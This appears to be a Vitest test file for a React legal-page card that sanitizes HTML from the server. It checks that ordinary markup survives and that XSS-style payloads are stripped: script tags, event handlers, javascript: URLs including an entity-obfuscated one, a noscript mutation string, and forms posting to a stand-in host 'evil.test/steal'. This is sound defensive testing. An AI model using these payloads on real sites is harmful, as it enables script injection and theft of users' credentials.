// @vitest-environment happy-dom
// @vitest-environment-options { "settings": { "disableIframePageLoading": false, "enableIframePageLoading": true } }
// (The sanitizer parses into a document whose <iframe> is about:blank; with frame loading off, happy-dom prints an error for it.)
import '@/test/node_name_shim';
import { render } from '@testing-library/react';
import { describe, expect, it } from 'vitest';
import { LegalContentCard, legalImageOrigins, sanitizeLegalHtml } from './legal_page';

/**
 * Renders the whole card instead of calling the sanitizer directly, so the checks read the DOM
 * that ends up on the page, narrowed to the element that holds the server's HTML.
 */
const drawn = (html: string) => render(<LegalContentCard htmlText={html} />).container.querySelector('.legal-html')!;

describe('LegalContentCard', () => {
  it('keeps the page text and its markup', () => {
    const page = drawn('<h3>الشروط</h3><p>نص <strong>مهم</strong></p><ul><li>أولاً</li></ul><a href="https://x.test/t">رابط</a>');
    expect(page.querySelector('h3')!.textContent).toBe('الشروط');
    expect(page.querySelector('strong')!.textContent).toBe('مهم');
    expect(page.querySelectorAll('li')).toHaveLength(1);
    // The hook adds target and rel to an outside link like this one, but its address has to come
    // through unchanged.
    expect(page.querySelector('a')!.getAttribute('href')).toBe('https://x.test/t');
  });

  // A row holds a name, the hostile HTML and a selector that must match nothing afterwards. Many
  // payloads also carry the word steal, hacked or evil, so that remains the selector would miss
  // can still be found in the markup.
  it.each([
    ['a script element', '<p>a</p><script>window.hacked = 1</script>', 'script'],
    ['an inline handler', '<p onclick="steal()">a</p>', '[onclick]'],
    ['an image error handler', '<img src="x" onerror="steal()">', '[onerror]'],
    ['a script URL', '<a href="javascript:steal()">a</a>', 'a[href^="javascript"]'],
    ['an embedded frame', '<iframe name="steal"></iframe>', 'iframe'],
    ['a style element', '<style>.app-root{display:none}</style><p>a</p>', 'style'],
    ['a positioned overlay by style', '<div style="position:fixed;inset:0;z-index:99">a</div>', '[style]'],
    ["an overlay borrowing the app's own classes", '<div class="route-dialog snack-bar-host">a</div>', '[class]'],
    ["an id that could shadow the page's", '<p id="root">a</p>', '[id]'],
    ['an open dialog element', '<dialog open>a</dialog>', 'dialog'],
    ['a popover', '<div popover="manual">a</div>', '[popover]'],
    ['a form sending elsewhere', '<form action="https://evil.test/steal"></form>', 'form'],
    ['a password field', '<input name="password" type="password">', 'input'],
    ['a button', '<button formaction="https://evil.test/steal">OK</button>', 'button'],
    ['a picture from another server', '<img src="https://evil.test/pixel.gif">', 'img'],
    ['a picture hidden in srcset', '<img src="/assets/images/profile.png" srcset="https://evil.test/a.png 2x">', '[srcset]'],
    ['a picture as a data address', '<img src="data:image/png;base64,iVBORw0KGgo=">', 'img'],
    ['a picture element', '<picture></picture>', 'picture'],
    ['a source of another server', '<source srcset="https://evil.test/a.png">', 'source'],
    ['a video', '<video src="https://evil.test/v.mp4"></video>', 'video'],
    ['an audio', '<audio src="https://evil.test/a.mp3"></audio>', 'audio'],
    ['an SVG with a load handler', '<svg onload="steal()"><circle r="5"></circle></svg>', 'svg'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test">', 'meta'],
    [
      'markup that changes meaning when parsed again',
      '<noscript><p title="</noscript><img src=x onerror=steal()>">',
      '[onerror], noscript',
    ],
    ['a script URL with entities', '<a href="jav&#x09;ascript:steal()">a</a>', 'a[href]'],
    // One hostile element a case: happy-dom's node iterator skips the node after one that is removed,
    // so mixtures are checked in the browser test, in Chromium.
  ])('strips %s from server HTML', (_name, html, selector) => {
    const page = drawn(html);
    // The selector covers the element or attribute itself; in the rows for handlers and ids the
    // surrounding paragraph may stay, as only the attribute has to go.
    expect(page.querySelector(selector)).toBeNull();
    // Catches leftovers in text or other attributes: a script whose tag was dropped but whose text
    // was kept would pass the selector, yet fail here on "hacked".
    expect(page.innerHTML).not.toMatch(/steal|hacked|evil/);
  });

  it('keeps pictures of the app and of the platform picture server, and opens outside links beside the app', () => {
    // Only the origin of this address is kept, so its trailing slash doesn't matter and a picture
    // under any path of that server passes. The app's own origin is added from the current
    // location.
    const origins = legalImageOrigins('https://img.platform.test/');
    // The first picture's relative address resolves against the current location, which makes it
    // the app's own. The first link arrives with a target of _self, to show that the page's choice
    // doesn't win.
    const clean = sanitizeLegalHtml(
      '<img src="/assets/images/profile.png" alt="a"><img src="https://img.platform.test/uploads/x.png" alt="b"><a href="https://x.test/t" target="_self">t</a><a href="mailto:help@x.test">m</a>',
      origins,
    );
    const page = document.createElement('div');
    page.innerHTML = clean;
    // The alt texts identify the pictures, so this checks both that the two survived and that they
    // kept their order.
    expect([...page.querySelectorAll('img')].map((i) => i.getAttribute('alt'))).toEqual(['a', 'b']);
    const [outside, mail] = page.querySelectorAll('a');
    // Neither target nor rel is on the allowed list. The incoming target is dropped by the
    // attribute filter, and the hook, which runs after that filter, sets both values anew.
    expect([outside!.getAttribute('target'), outside!.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer']);
    expect(mail!.getAttribute('href')).toBe('mailto:help@x.test');
    // A mailto address doesn't match the hook's http or https test, so the link keeps its address
    // and gets no target.
    expect(mail!.hasAttribute('target')).toBe(false);
  });
});
